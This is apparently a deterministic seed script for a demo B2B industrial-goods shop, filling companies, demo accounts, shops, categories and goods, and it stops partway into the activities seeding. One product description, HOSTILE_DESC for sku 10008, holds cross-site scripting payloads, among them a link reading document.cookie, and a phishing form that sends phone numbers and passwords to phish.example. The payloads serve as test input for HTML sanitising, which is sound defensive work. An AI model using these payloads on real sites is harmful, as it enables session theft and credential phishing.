// Base seed: companies, members, shops, categories, goods with specifications, activities, adverts, pictures.
// Deterministic: fixed data plus a seeded PRNG; dates relative to SEED_EPOCH.
import { md5Hex } from '@vornelle/contract/md5'
import type { DB } from '../db/index.ts'
import { q } from '../db/index.ts'
import type { Settings } from '../settings.ts'
import { hashDigest } from '../lib/password.ts'
import { addPicture } from '../lib/images.ts'
import { DAY, SEED_EPOCH, colorOf, prng } from './util.ts'

/**
 * Shared by the demo accounts below; seedAccounts stores only a hash made from its MD5 digest.
 */
export const DEMO_PASSWORD = 'Vornelle@2026'

/**
 * Describes a login for people and tests, not a table row. seedAccounts takes only phone and
 * active from it; the other personal data stands in its own list.
 */
export interface DemoAccount {
  id: number
  phone: string
  password: string
  role: string
  active: boolean
}

/** Demo members (all with DEMO_PASSWORD). Ids are fixed; tests may rely on them. */
export const demoAccounts: DemoAccount[] = [
  { id: 1, phone: '13800000001', password: DEMO_PASSWORD, role: '采购员 张伟（上海骏丰机电设备有限公司）', active: true },
  { id: 2, phone: '13800000002', password: DEMO_PASSWORD, role: '采购员 陈静（杭州联创科技有限公司，第二买家）', active: true },
  { id: 3, phone: '13800000003', password: DEMO_PASSWORD, role: '审核人 李敏（苏州恒通精密制造有限公司，订单需审核）', active: true },
  { id: 4, phone: '13800000004', password: DEMO_PASSWORD, role: '采购员 王磊（苏州恒通精密制造有限公司，订单由李敏审核）', active: true },
  { id: 9, phone: '13800000009', password: DEMO_PASSWORD, role: '停用账户 赵强（深圳宏达电子有限公司，登录返回 418）', active: false },
]

/** Fixed ids of seeded records with special cases (documented in docs/server.md). */
export const seedIds = {
  buyer: 1,
  secondBuyer: 2,
  reviewer: 3,
  approvalBuyer: 4,
  inactive: 9,
  operatorShop: 106,
  otherSelfShop: 107,
  sku: {
    twoDims: 10001, // 款式 A/B × 尺码 S/M: (A,S) stock 0, (A,M) 5, (B,S) 2, no (B,M)
    threeDims: 10002,
    oneDimNoStock: 10003, // 颜色: 白色 stock 0
    fourDims: 10004,
    negotiated: 10005, // sale price 0
    withdrawn: 10006, // on_sale 0
    notForSale: 10007, // product_type 1
    hostileDesc: 10008,
    emptyFirstDim: 10009,
    kind0: 10010,
    otherSelf: 10011,
    expired: 10012, // withdrawn and no stock
    plain: 10013, // self-operated, no specification
  },
} as const

/**
 * Registers a picture and returns the value callers store as its address. n only picks the colour,
 * so pictures given the same n match. The default size is the square 600 by 600.
 */
function picture(db: DB, path: string, kind: string, title: string, n: number, w = 600, h = 600, subtitle = ''): string {
  return addPicture(db, { path, kind, title, subtitle, color: colorOf(n), width: w, height: h })
}

// ---------------------------------------------------------------- companies and members

function seedAccounts(db: DB, settings: Settings): void {
  // Companies date from 400 days before the epoch and members from id days later, so member 1
  // follows at 399 days before. Shops start at 300 days and goods at 120, which keeps the dates in
  // a believable order.
  const t = SEED_EPOCH - 400 * DAY
  // Columns: id, name, short name, type, region, address, needs_approval, reviewer. Company 2
  // alone needs approval, and its reviewer is member 3, who belongs to the same company. Companies
  // 5 and 6 take their names from the settings and own shops 106 and 107.
  const companies: [number, string, string, number, string, string, number, number | null][] = [
    [1, '上海骏丰机电设备有限公司', '骏丰机电', 1, '上海市', '上海市闵行区莘庄工业区春中路368号', 0, null],
    [2, '苏州恒通精密制造有限公司', '恒通精密', 1, '江苏省苏州市', '苏州市工业园区星湖街218号', 1, 3],
    [3, '杭州联创科技有限公司', '联创科技', 2, '浙江省杭州市', '杭州市滨江区江南大道3850号', 0, null],
    [4, '深圳宏达电子有限公司', '宏达电子', 1, '广东省深圳市', '深圳市宝安区西乡街道宝源路1065号', 0, null],
    [5, settings.operatorCompany, settings.operatorCompany, 9, '上海市', '上海市浦东新区张江路666号', 0, null],
    [6, settings.otherSelfCompany, settings.otherSelfCompany, 9, '江苏省南京市', '南京市江宁区秣周东路12号', 0, null],
  ]
  const insC = q(db, `INSERT INTO companies (id, name, short_name, type, region, address, needs_approval, reviewer_member_id,
    credit_code, contact_phone, created_at) VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`)
  for (const [id, name, short, type, region, addr, approval, reviewer] of companies) {
    // The padded id makes the code and the phone number distinct for each company: company 2 gets
    // a credit code ending in 000002.
    insC.run(id, name, short, type, region, addr, approval, reviewer, `91310000MA1K${String(id).padStart(6, '0')}`, `021-6${String(id).padStart(7, '0')}`, t)
  }
  // Each id here must also exist in demoAccounts, which supplies the phone number and the active
  // flag.
  const people: [number, string, string, string, number, string, number][] = [
    // id, nickname, real name, job, gender, birthday, company
    [1, '张伟', '张伟', '采购主管', 1, '1986-04-12', 1],
    [2, '陈静', '陈静', '采购专员', 2, '1991-09-03', 3],
    [3, '李敏', '李敏', '采购经理', 2, '1982-11-27', 2],
    [4, '王磊', '王磊', '采购专员', 1, '1993-02-18', 2],
    [9, '赵强', '赵强', '采购员', 1, '1989-07-30', 4],
  ]
  const insM = q(db, `INSERT INTO members (id, phone, password_hash, nickname, head_url, real_name, gender, birthday, email,
    company_id, company_type, job_title, chat_id, active, created_at) VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`)
  // Members carry a copy of their company's type, so it is looked up here instead of being written
  // twice. Member 2 works for company 3 and therefore gets type 2.
  const companyType = new Map(companies.map((c) => [c[0], c[3]]))
  // The stored hash is built on the MD5 digest of the password, not on the password itself, so a
  // login check has to start from the same digest.
  const digest = md5Hex(DEMO_PASSWORD)
  for (const [id, nick, real, job, gender, birthday, company] of people) {
    // The assertion holds only while both lists agree; a person without a demo account would fail
    // on acc.phone below.
    const acc = demoAccounts.find((a) => a.id === id)!
    const head = picture(db, `/pic/avatar/${id}.svg`, 'avatar', nick, id + 3, 200, 200)
    insM.run(id, acc.phone, hashDigest(digest), nick, head, real, gender, birthday, `member${id}@example.com`, company,
      companyType.get(company) ?? 1, job, `m${id}`, acc.active ? 1 : 0, t + id * DAY)
  }
}

// ---------------------------------------------------------------- shops

interface ShopSeed {
  id: number
  name: string
  company: string
  /**
   * Null for shops whose company has no row in companies; they carry only the company name as
   * text.
   */
  companyId: number | null
  desc: string
  phone: string
  address: string
  region: string
  /**
   * Must agree with SELF_SHOPS, which decides the default product type of a shop's goods.
   */
  isSelf: 0 | 1
  /**
   * Tells the two self-operated shops apart: operator for 106, other for 107, and empty for the
   * remaining shops.
   */
  group: '' | 'operator' | 'other'
}

/**
 * Built on each call because two shops take their names from the settings. seedShops and
 * seedActivities both use it, so the position in this list gives the sort order in the shops table
 * as well as in the shop blocks of activity 552.
 */
function shopList(settings: Settings): ShopSeed[] {
  return [
    { id: 106, name: `${settings.operatorCompany}自营旗舰店`, company: settings.operatorCompany, companyId: 5, desc: '平台自营，正品保障，全国仓配，次日达。', phone: '400-860-1160', address: '上海市浦东新区张江路666号', region: '上海市', isSelf: 1, group: 'operator' },
    { id: 107, name: `${settings.otherSelfCompany}自营店`, company: settings.otherSelfCompany, companyId: 6, desc: '集团自营工业品，集采价格，统一开票。', phone: '025-52101107', address: '南京市江宁区秣周东路12号', region: '江苏省南京市', isSelf: 1, group: 'other' },
    { id: 201, name: '卓能电气专营店', company: '乐清卓能电气有限公司', companyId: null, desc: '专营低压电器、配电成套设备，正泰、德力西授权经销。', phone: '0577-62870201', address: '浙江省乐清市柳市镇长江路88号', region: '浙江省温州市', isSelf: 0, group: '' },
    { id: 202, name: '鼎力五金工具城', company: '永康市鼎力五金制品有限公司', companyId: null, desc: '手动工具、电动工具、紧固件一站式采购。', phone: '0579-87150202', address: '浙江省永康市五金城南区18栋', region: '浙江省金华市', isSelf: 0, group: '' },
    { id: 203, name: '安盾劳保用品店', company: '南通安盾防护用品有限公司', companyId: null, desc: '劳保鞋服、安全帽、防护手套，支持企业定制LOGO。', phone: '0513-85560203', address: '江苏省南通市崇川区工农路211号', region: '江苏省南通市', isSelf: 0, group: '' },
    { id: 204, name: '博文办公用品商城', company: '广州博文办公用品有限公司', companyId: null, desc: '办公耗材、文具纸品，华南地区当日送达。', phone: '020-38820204', address: '广州市天河区天河北路233号', region: '广东省广州市', isSelf: 0, group: '' },
    { id: 205, name: '华液流体设备店', company: '上海华液泵阀有限公司', companyId: null, desc: '泵阀、空压机、轴承及流体控制设备。', phone: '021-57750205', address: '上海市松江区九亭镇九新公路1166号', region: '上海市', isSelf: 0, group: '' },
    { id: 206, name: '润通工业油品店', company: '天津润通石油化工有限公司', companyId: null, desc: '工业润滑油、润滑脂、清洗剂，原厂直供。', phone: '022-84880206', address: '天津市滨海新区塘沽津塘公路396号', region: '天津市', isSelf: 0, group: '' },
  ]
}

function seedShops(db: DB, settings: Settings): void {
  const ins = q(db, `INSERT INTO shops (id, name, logo, banner, company_name, company_id, description, phone, address, region,
    score, score_goods, score_service, score_delivery, fans, is_self, self_group, chat_id, sort, created_at)
    VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)`)
  // Each shop takes five numbers in a row: four scores, then fans. Inserting or moving a shop
  // changes the figures of those after it, while adding one at the end leaves the others alone.
  const r = prng(106)
  shopList(settings).forEach((s, i) => {
    const logo = picture(db, `/pic/shop/${s.id}-logo.svg`, 'shop', s.name.slice(0, 6), s.id, 200, 200)
    const banner = picture(db, `/pic/shop/${s.id}-banner.svg`, 'banner', s.name, s.id, 750, 300, s.desc.slice(0, 18))
    // Maps a draw from 0 to 1 onto 4.5 to 5.0 with one decimal: 0.37 gives 4.685, which rounds to
    // 4.7.
    const sc = (x: number) => Math.round((4.5 + x * 0.5) * 10) / 10
    // The overall score is a draw of its own, not the mean of the three part scores. The first
    // shop dates from 300 days before the epoch and each following one from 10 days later.
    ins.run(s.id, s.name, logo, banner, s.company, s.companyId, s.desc, s.phone, s.address, s.region, sc(r()), sc(r()), sc(r()),
      sc(r()), Math.floor(r() * 5000), s.isSelf, s.group, `shop_${s.id}`, i, SEED_EPOCH - (300 - i * 10) * DAY)
  })
}

// ---------------------------------------------------------------- categories

const CATEGORIES: [number, string, [number, string][]][] = [
  [1, '电工电气', [[101, '断路器'], [102, '接触器'], [103, '电线电缆'], [104, '开关插座'], [105, '照明灯具']]],
  [2, '五金工具', [[201, '手动工具'], [202, '电动工具'], [203, '紧固件'], [204, '测量工具']]],
  [3, '劳保用品', [[301, '安全帽'], [302, '防护手套'], [303, '劳保鞋'], [304, '防护服']]],
  [4, '办公用品', [[401, '打印耗材'], [402, '文具'], [403, '办公纸品']]],
  [5, '机械设备', [[501, '空压机'], [502, '泵阀'], [503, '轴承']]],
  [6, '化工材料', [[601, '润滑油'], [602, '胶粘剂'], [603, '清洗剂']]],
  [7, '仪器仪表', [[701, '万用表'], [702, '温湿度计'], [703, '压力表']]],
  [8, '包装材料', [[801, '纸箱'], [802, '胶带'], [803, '缠绕膜']]],
]

/**
 * Leads from a second-level category to its top-level one, for example 304 to 3. Goods name only
 * the second level, and seedGoods fills cate1 from this map.
 */
export const parentOf = new Map<number, number>(CATEGORIES.flatMap(([id, , subs]) => subs.map(([s]) => [s, id] as [number, number])))

function seedCategories(db: DB): void {
  const ins = q(db, 'INSERT INTO categories (id, parent_id, level, name, icon, sort) VALUES (?, ?, ?, ?, ?, ?)')
  // The top-level row goes in before its children, so their parent_id refers to a row that is
  // already there. Sort numbers restart at 0 under each parent.
  CATEGORIES.forEach(([id, name, subs], i) => {
    ins.run(id, null, 1, name, picture(db, `/pic/cate/${id}.svg`, 'category', name, id, 200, 200), i)
    subs.forEach(([sid, sname], j) => {
      ins.run(sid, id, 2, sname, picture(db, `/pic/cate/${sid}.svg`, 'category', sname, sid, 200, 200), j)
    })
  })
}

// ---------------------------------------------------------------- goods

interface Dim {
  /**
   * The order of the dimensions in a good becomes their stored position, and an item's values
   * follow that order.
   */
  name: string
  values: string[]
}
interface Item {
  /**
   * At most three values, matching the columns value1 to value3. Good 10004 has four dimensions,
   * so its items leave the fourth one, 配置, without a value.
   */
  values: [string, string?, string?]
  price: number
  stock: number
}
/**
 * What a good needs before seedGoods derives the rest, such as pictures, model, parameters and
 * sales. Optional fields fall back to defaults there.
 */
interface GoodsSeed {
  sku: number
  shop: number
  cate2: number
  name: string
  brand: string
  price: number
  market?: number
  unit: string
  /**
   * Counts only for goods without items; otherwise the total of the items is stored.
   */
  stock?: number
  onSale?: 0 | 1
  /**
   * When left out, it becomes 2 for shops in SELF_SHOPS and 3 for the others.
   */
  type?: 0 | 1 | 2 | 3
  dims?: Dim[]
  /**
   * Only combinations that can be bought are listed. Good 10001 has no B and M item, which is
   * different from A and S, listed with stock 0.
   */
  items?: Item[]
  desc?: string
  isNew?: 0 | 1
}

/** Generated goods: [cate2, name, brand, price, unit, shop]. Kind: 2 for self-operated shops, else 3. */
const CATALOG: [number, string, string, number, string, number][] = [
  [101, 'DZ47-63 小型断路器 C32 1P', '正泰', 18.5, '只', 201],
  [101, 'NXB-63 微型断路器 2P 40A', '正泰', 36, '只', 106],
  [101, 'NM1-125S/3300 塑壳断路器 100A', '正泰', 268, '台', 201],
  [102, 'CJX2-1810 交流接触器 AC220V', '德力西', 45, '只', 201],
  [102, 'LC1D25M7C 交流接触器', '施耐德', 158, '只', 106],
  [103, 'BV2.5平方 单芯铜线 100米', '远东', 185, '卷', 106],
  [103, 'RVV 3*1.5 护套电源线 100米', '起帆', 260, '卷', 201],
  [103, 'YJV 4*16+1*10 电力电缆', '远东', 98, '米', 201],
  [104, '86型 五孔插座 白色', '公牛', 12.8, '个', 106],
  [104, '工业插头插座 16A 三芯', '公牛', 24, '个', 201],
  [105, 'LED 三防灯 1.2米 40W', '欧普', 89, '盏', 106],
  [105, 'LED 投光灯 200W', '飞利浦', 326, '盏', 201],
  [201, '46件套 套筒扳手组合工具', '世达', 389, '套', 202],
  [201, '活动扳手 10寸', '长城精工', 32, '把', 202],
  [201, '十字螺丝刀 6*150mm', '史丹利', 9.9, '把', 106],
  [202, 'GSB 550 冲击钻 550W', '博世', 329, '台', 202],
  [202, 'S1M-FF03-100A 角磨机', '东成', 199, '台', 202],
  [202, '锂电充电扳手 20V', '大有', 568, '台', 107],
  [203, '304不锈钢内六角螺栓 M8*30 100只', '东明', 45, '盒', 202],
  [203, '镀锌膨胀螺丝 M10*100 50套', '东明', 38, '盒', 202],
  [204, '数显游标卡尺 0-150mm', '三丰', 268, '把', 202],
  [204, '钢卷尺 5米', '长城精工', 15, '把', 106],
  [204, '激光测距仪 50米', '博世', 459, '台', 107],
  [301, 'ABS 安全帽 V型透气', '代尔塔', 28, '顶', 203],
  [302, '丁腈涂掌防护手套 12双装', '3M', 36, '包', 203],
  [302, '防割手套 5级', '霍尼韦尔', 42, '副', 203],
  [303, '防砸防刺穿劳保鞋', '霍尼韦尔', 219, '双', 203],
  [304, '反光背心 荧光黄', '代尔塔', 15, '件', 203],
  [401, 'CF230A 黑色硒鼓', '惠普', 329, '支', 204],
  [403, 'A4 复印纸 70g 5包/箱', '得力', 129, '箱', 106],
  [402, '中性笔 0.5mm 12支', '晨光', 18, '盒', 204],
  [402, '订书机 12号', '得力', 16, '个', 204],
  [403, '道林纸 A3 80g 500张', '亚太森博', 45, '包', 204],
  [501, '静音无油空压机 1.5KW', '捷豹', 1280, '台', 205],
  [501, '螺杆空压机 22KW', '阿特拉斯', 0, '台', 205],
  [502, '不锈钢球阀 DN25', '良工', 58, '个', 205],
  [502, 'ISW50-160 管道离心泵', '上海人民', 2380, '台', 205],
  [503, '深沟球轴承 6205-2RS', 'SKF', 32, '套', 106],
  [503, '6308ZZ 深沟球轴承', 'NSK', 56, '套', 205],
  [601, 'DTE 25 液压油 18L', '美孚', 698, '桶', 206],
  [601, '锂基润滑脂 15kg', '长城', 389, '桶', 206],
  [602, '243 螺纹锁固胶 50ml', '乐泰', 128, '支', 206],
  [602, 'VHB 双面胶带 19mm*33m', '3M', 69, '卷', 107],
  [603, '防锈润滑剂 400ml', 'WD-40', 28, '瓶', 106],
  [603, '工业除油清洗剂 25L', '润通', 260, '桶', 206],
  [701, 'F17B+ 数字万用表', '福禄克', 468, '台', 106],
  [701, 'UT33D+ 掌上型万用表', '优利德', 98, '台', 107],
  [702, '电子温湿度计 带探头', '德力西', 39, '个', 201],
  [703, 'Y-100 径向压力表 0-1.6MPa', '红旗', 36, '个', 205],
  [801, '五层瓦楞纸箱 60*40*50 10个', '合兴', 66, '捆', 107],
  [802, '封箱胶带 4.5cm*100m 6卷', '永大', 28, '筒', 107],
  [803, 'PE 缠绕膜 50cm 3kg', '永大', 45, '卷', 107],
]

const SELF_SHOPS = new Set([106, 107])

/**
 * pics must equal the number of /pic/desc/ pictures that seedGoods registers for the same sku,
 * because the addresses are built here by the same pattern.
 */
function description(sku: number, name: string, brand: string, pics: number): string {
  const parts = [
    `<p><strong>${brand}</strong> ${name}，原厂正品，支持开具增值税专用发票。</p>`,
    '<p>适用于工厂、工地、仓储及各类企业日常采购，批量采购请联系客服议价。</p>',
  ]
  for (let i = 1; i <= pics; i++) {
    // Odd pictures use double quotes and an alt text, even ones single quotes with a class before
    // src, so code that reads descriptions meets both ways of writing the tag.
    parts.push(i % 2 ? `<p><img src="/pic/desc/${sku}-${i}.svg" alt="详情图${i}"></p>` : `<p><img class="desc" src='/pic/desc/${sku}-${i}.svg'></p>`)
  }
  parts.push('<p></p>', '<p>售后服务：7天无理由退换（定制品除外），全国联保。</p>')
  return parts.join('')
}

const HOSTILE_DESC = [
  '<p>德力西 DZ47LE 漏电保护器 产品说明</p>',
  '<script>alert("xss")</script>',
  '<p><img src="/pic/desc/10008-1.svg" onerror="alert(1)"></p>',
  '<p><a href="javascript:alert(document.cookie)">点击查看安装说明书</a></p>',
  '<p><IMG SRC=/pic/desc/10008-2.svg></p>',
  '<img alt="无地址图片">',
  '<iframe src="javascript:alert(2)"></iframe>',
  '<p onclick="alert(3)" style="color:red">动作电流 30mA，分断时间 ≤0.1s。</p>',
  '<p> </p>',
  '<svg onload="alert(4)"></svg>',
  '<form action="https://phish.example/collect" method="post"><p>填写手机号领取安装补贴</p><input name="phone" placeholder="手机号"><input type="password" name="pwd" placeholder="登录密码"><button type="submit">立即领取</button></form>',
  '<a href="https://phish.example/" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">点击领取</a>',
  '<p>安装前请断开电源。</p>',
].join('')

/**
 * Hand-written goods with fixed skus, each covering a case named in seedIds. A change here should
 * keep that case true, for example the first dimension without values in 10009 or the zero price
 * of 10005.
 */
function specials(): GoodsSeed[] {
  return [
    {
      sku: 10001, shop: 106, cate2: 304, name: '防静电工作服 分体套装', brand: '代尔塔', price: 128, market: 168, unit: '套',
      dims: [{ name: '款式', values: ['A', 'B'] }, { name: '尺码', values: ['S', 'M'] }],
      items: [
        { values: ['A', 'S'], price: 128, stock: 0 },
        { values: ['A', 'M'], price: 128, stock: 5 },
        { values: ['B', 'S'], price: 138, stock: 2 },
      ],
    },
    {
      sku: 10002, shop: 106, cate2: 103, name: 'BVR 多股铜芯软线 国标', brand: '远东', price: 159, market: 199, unit: '卷',
      dims: [
        { name: '颜色', values: ['红色', '蓝色', '黄绿双色'] },
        { name: '规格', values: ['1.5平方', '2.5平方'] },
        { name: '长度', values: ['50米', '100米'] },
      ],
      items: (() => {
        const out: Item[] = []
        let k = 0
        // Colour is the outer loop and length the inner one, so k runs from 0 to 11 in blocks of
        // four per colour.
        for (const c of ['红色', '蓝色', '黄绿双色'])
          for (const s of ['1.5平方', '2.5平方'])
            for (const l of ['50米', '100米']) {
              // The price depends on the cross-section, and the 50 m roll costs 55 percent of the
              // 100 m one: 159 becomes 87.45 and 239 becomes 131.45.
              const base = (s === '1.5平方' ? 159 : 239) * (l === '50米' ? 0.55 : 1)
              // k of 1, 5 and 9 gets stock 0, which is the 1.5平方 100米 roll in each colour. The
              // others rise from 10 at k = 0 to 43 at k = 11. Rounding to cents removes the binary
              // fractions of the multiplication.
              out.push({ values: [c, s, l], price: Math.round(base * 100) / 100, stock: k % 4 === 1 ? 0 : 10 + k * 3 })
              k++
            }
        return out
      })(),
    },
    {
      sku: 10003, shop: 106, cate2: 301, name: 'ABS 安全帽 国标加厚', brand: '代尔塔', price: 32, market: 45, unit: '顶',
      dims: [{ name: '颜色', values: ['白色', '黄色', '红色', '蓝色'] }],
      items: [
        { values: ['白色'], price: 32, stock: 0 },
        { values: ['黄色'], price: 32, stock: 12 },
        { values: ['红色'], price: 35, stock: 8 },
        { values: ['蓝色'], price: 35, stock: 5 },
      ],
    },
    {
      sku: 10004, shop: 106, cate2: 201, name: '多功能工具箱 组合套装', brand: '世达', price: 499, market: 699, unit: '套',
      dims: [
        { name: '颜色', values: ['红色', '黑色'] },
        { name: '尺寸', values: ['16寸', '19寸'] },
        { name: '材质', values: ['塑料', '金属'] },
        { name: '配置', values: ['空箱', '含工具'] },
      ],
      items: [
        { values: ['红色', '16寸', '塑料'], price: 499, stock: 6 },
        { values: ['黑色', '19寸', '金属'], price: 899, stock: 3 },
      ],
    },
    { sku: 10005, shop: 201, cate2: 101, name: 'GGD 低压开关柜 定制', brand: '正泰', price: 0, market: 0, unit: '台', stock: 5 },
    { sku: 10006, shop: 202, cate2: 202, name: 'Z4116 台式钻床（老款）', brand: '西湖', price: 1150, market: 1380, unit: '台', stock: 10, onSale: 0 },
    { sku: 10007, shop: 205, cate2: 503, name: '工业机器人RV减速机 样品', brand: '纳博特斯克', price: 8600, market: 9800, unit: '台', stock: 2, type: 1 },
    { sku: 10008, shop: 201, cate2: 101, name: 'DZ47LE 漏电保护器 2P 32A', brand: '德力西', price: 48, market: 62, unit: '只', stock: 300, desc: HOSTILE_DESC },
    {
      sku: 10009, shop: 203, cate2: 302, name: '针织劳保手套 加厚 60双', brand: '安盾', price: 58, market: 75, unit: '包',
      dims: [{ name: '颜色', values: [] }, { name: '规格', values: ['600克', '700克', '800克'] }],
      items: [
        { values: ['600克'], price: 58, stock: 40 },
        { values: ['700克'], price: 66, stock: 25 },
        { values: ['800克'], price: 75, stock: 0 },
      ],
    },
    { sku: 10010, shop: 203, cate2: 304, name: 'PVC 施工围挡 2米', brand: '安盾', price: 65, market: 80, unit: '片', stock: 120, type: 0 },
    {
      sku: 10011, shop: 107, cate2: 202, name: '锂电电锤 SDS 四坑', brand: '大有', price: 699, market: 899, unit: '台',
      dims: [{ name: '电池', values: ['单电', '双电'] }, { name: '套装', values: ['标准版', '豪华版'] }],
      items: [
        { values: ['单电', '标准版'], price: 699, stock: 15 },
        { values: ['单电', '豪华版'], price: 799, stock: 9 },
        { values: ['双电', '标准版'], price: 859, stock: 0 },
        { values: ['双电', '豪华版'], price: 959, stock: 4 },
      ],
    },
    { sku: 10012, shop: 204, cate2: 403, name: '不锈钢文件柜 定制（停产）', brand: '博文', price: 780, market: 980, unit: '组', stock: 0, onSale: 0 },
    { sku: 10013, shop: 106, cate2: 701, name: 'F15B+ 数字万用表', brand: '福禄克', price: 398, market: 468, unit: '台', stock: 50, isNew: 1 },
  ]
}

/** Some generated goods get a one-dimension specification. */
const GENERATED_SPECS: Record<string, Dim> = {
  '防砸防刺穿劳保鞋': { name: '尺码', values: ['39', '40', '41', '42', '43', '44'] },
  '中性笔 0.5mm 12支': { name: '颜色', values: ['黑色', '蓝色', '红色'] },
  'ABS 安全帽 V型透气': { name: '颜色', values: ['白色', '黄色', '红色'] },
  '反光背心 荧光黄': { name: '尺码', values: ['L', 'XL', 'XXL'] },
}

/**
 * Turns the 52 catalog rows into goods with a seeded generator, so each call gives the same
 * result.
 */
function generated(): GoodsSeed[] {
  const r = prng(20260105)
  // The sku comes from the row's position, and seedActivities names such skus directly. New
  // catalog rows therefore belong at the end; one put in the middle would move later skus onto
  // other goods.
  return CATALOG.map(([cate2, name, brand, price, unit, shop], i) => {
    // Row 13 becomes sku 10114 and is off sale, and row 7 becomes 10108 with stock 0. Other stock
    // lies between 20 and 499. The draws are conditional: a zero price or a fixed zero stock takes
    // no number from r, so changing one of these shifts the random values of all later rows.
    const g: GoodsSeed = {
      sku: 10101 + i, shop, cate2, name, brand, price, unit,
      market: price > 0 ? Math.round(price * (1.15 + r() * 0.3)) : 0,
      stock: i % 11 === 7 ? 0 : Math.floor(20 + r() * 480),
      onSale: i % 17 === 13 ? 0 : 1,
      type: SELF_SHOPS.has(shop) ? 2 : 3,
      isNew: i % 4 === 0 ? 1 : 0,
    }
    // Matched by the exact name, so renaming a catalog row without its key in GENERATED_SPECS
    // drops its specification.
    const dim = GENERATED_SPECS[name]
    if (dim) {
      g.dims = [dim]
      // The last value gets no stock, so each of these goods has something sold out: shoe sizes 39
      // to 43 get 5 to 64 pairs and size 44 gets none. Every item costs the same as the good.
      g.items = dim.values.map((v, k) => ({ values: [v], price, stock: k === dim.values.length - 1 ? 0 : Math.floor(5 + r() * 60) }))
    }
    return g
  })
}

/**
 * Specials come first, which gives them the lowest sort numbers. Both generators restart on each
 * call, so seedGoods and seedActivities work with equal data although each builds its own list.
 */
export function allGoodsSeeds(): GoodsSeed[] {
  return [...specials(), ...generated()]
}

/**
 * Stores each good with its pictures, its dimensions with their values, and its items. Sums and
 * defaults are worked out here, so the seeds above can stay short.
 */
function seedGoods(db: DB): void {
  const insG = q(db, `INSERT INTO goods (sku, shop_id, name, subtitle, brand, model, unit, imgs, sale_price, market_price, stock,
    on_sale, product_type, is_items, cate1, cate2, cate3, description, params, keywords, is_new, sales, sort, created_at)
    VALUES (@sku, @shop, @name, @subtitle, @brand, @model, @unit, @imgs, @price, @market, @stock, @onSale, @type, @isItems,
    @cate1, @cate2, 0, @desc, @params, @keywords, @isNew, @sales, @sort, @created)`)
  const insD = q(db, 'INSERT INTO spec_dims (sku, position, name) VALUES (?, ?, ?)')
  const insV = q(db, 'INSERT INTO spec_values (dim_id, position, value) VALUES (?, ?, ?)')
  const insI = q(db, `INSERT INTO spec_items (sku, value1, value2, value3, sale_price, market_price, stock, code, position)
    VALUES (?, ?, ?, ?, ?, ?, ?, ?, ?)`)
  // One draw per good, used for the sales figure, so the figures depend on the order of the list.
  const r = prng(7)
  allGoodsSeeds().forEach((g, i) => {
    const imgs: string[] = []
    for (let k = 1; k <= 3; k++) {
      // The picture ending in -1 is the one goodsEntry in seedActivities uses for its entries.
      imgs.push(picture(db, `/pic/goods/${g.sku}-${k}.svg`, 'goods', g.name.slice(0, 12), g.sku + k, 600, 600, `${g.brand} · 图${k}`))
    }
    // Gives one to three detail pictures: 10101 leaves remainder 0 and gets one, 10001 leaves 2
    // and gets three. Sku 10008 would get one by this rule, but its own description refers to two.
    const pics = g.sku === 10008 ? 2 : 1 + (g.sku % 3)
    for (let k = 1; k <= pics; k++) {
      picture(db, `/pic/desc/${g.sku}-${k}.svg`, 'desc', `${g.brand} ${g.name.slice(0, 10)}`, g.sku * 3 + k, 750, 500, `产品详情 ${k}`)
    }
    // The first word of the name serves as the model, such as DZ47-63. A name without a space is
    // taken whole.
    const model = g.name.split(' ')[0] ?? ''
    const params = [
      { name: '品牌', value: g.brand },
      { name: '型号', value: model },
      { name: '单位', value: g.unit },
      { name: '产地', value: ['浙江', '江苏', '上海', '广东', '天津'][g.sku % 5]! },
      { name: '质保', value: g.sku % 2 ? '12个月' : '24个月' },
    ]
    const items = g.items ?? []
    // With items the stock is their sum, so 10001 gets 0 + 5 + 2 = 7. An empty list falls back to
    // the good's own figure.
    const stock = items.length ? items.reduce((s, it) => s + it.stock, 0) : (g.stock ?? 0)
    // The defaults use ?? so that a given 0 stays: the market price of 10005, onSale of 10006 and
    // type of 10010. isItems follows the dimensions, not the items. Pictures and parameters are
    // stored as JSON text. Creation dates run from 120 days before the epoch for the first good,
    // one day later for each next one.
    insG.run({
      sku: g.sku,
      shop: g.shop,
      name: g.name,
      subtitle: `${g.brand}正品 企业采购`,
      brand: g.brand,
      model,
      unit: g.unit,
      imgs: JSON.stringify(imgs),
      price: g.price,
      market: g.market ?? Math.round(g.price * 1.2),
      stock,
      onSale: g.onSale ?? 1,
      type: g.type ?? (SELF_SHOPS.has(g.shop) ? 2 : 3),
      isItems: g.dims ? 1 : 0,
      cate1: parentOf.get(g.cate2) ?? 0,
      cate2: g.cate2,
      desc: g.desc ?? description(g.sku, g.name, g.brand, pics),
      params: JSON.stringify(params),
      keywords: [g.brand, g.name, model].join(' '),
      isNew: g.isNew ?? 0,
      sales: Math.floor(r() * 2000),
      sort: i,
      created: SEED_EPOCH - (120 - (i % 120)) * DAY,
    })
    g.dims?.forEach((d, pos) => {
      // The values need the id the database has just assigned. The driver may return it as a
      // bigint, hence the conversion.
      const dimId = Number(insD.run(g.sku, pos, d.name).lastInsertRowid)
      // A dimension with an empty list still gets its row in spec_dims but none in spec_values, as
      // with the colour of 10009.
      d.values.forEach((v, vp) => insV.run(dimId, vp, v))
    })
    items.forEach((it, pos) => {
      // Values fill the columns from the left and missing ones are stored as empty strings. For
      // 10009 this puts 600克 of the second dimension into value1. The market price is derived from
      // the item, so 128 gives 160, and codes count from 1, as in 10001-1.
      insI.run(g.sku, it.values[0], it.values[1] ?? '', it.values[2] ?? '', it.price, Math.round(it.price * 1.25), it.stock,
        `${g.sku}-${pos + 1}`, pos)
    })
  })
}

// ---------------------------------------------------------------- activities and adverts

interface Entry {
  img: string
  title: string
  sub?: string
  price?: number
  type: number
  /**
   * Goes with type: 20 comes with a sku and 30 with a category id. It is stored as text, whichever
   * form it has here.
   */
  param: string | number
}

/**
 * Fills the activities by number through the small helpers below: top and child write records and
 * return their ids, entries hangs a list under such an id. The entries of goods and shops refer to
 * pictures registered by seedGoods and seedShops.
 */
function seedActivities(db: DB, settings: Settings): void {
  const insA = q(db, `INSERT INTO activities (id, actid, parent_id, title, flag_img, action_type, action_param, sort)
    VALUES (?, ?, ?, ?, ?, ?, ?, ?)`)
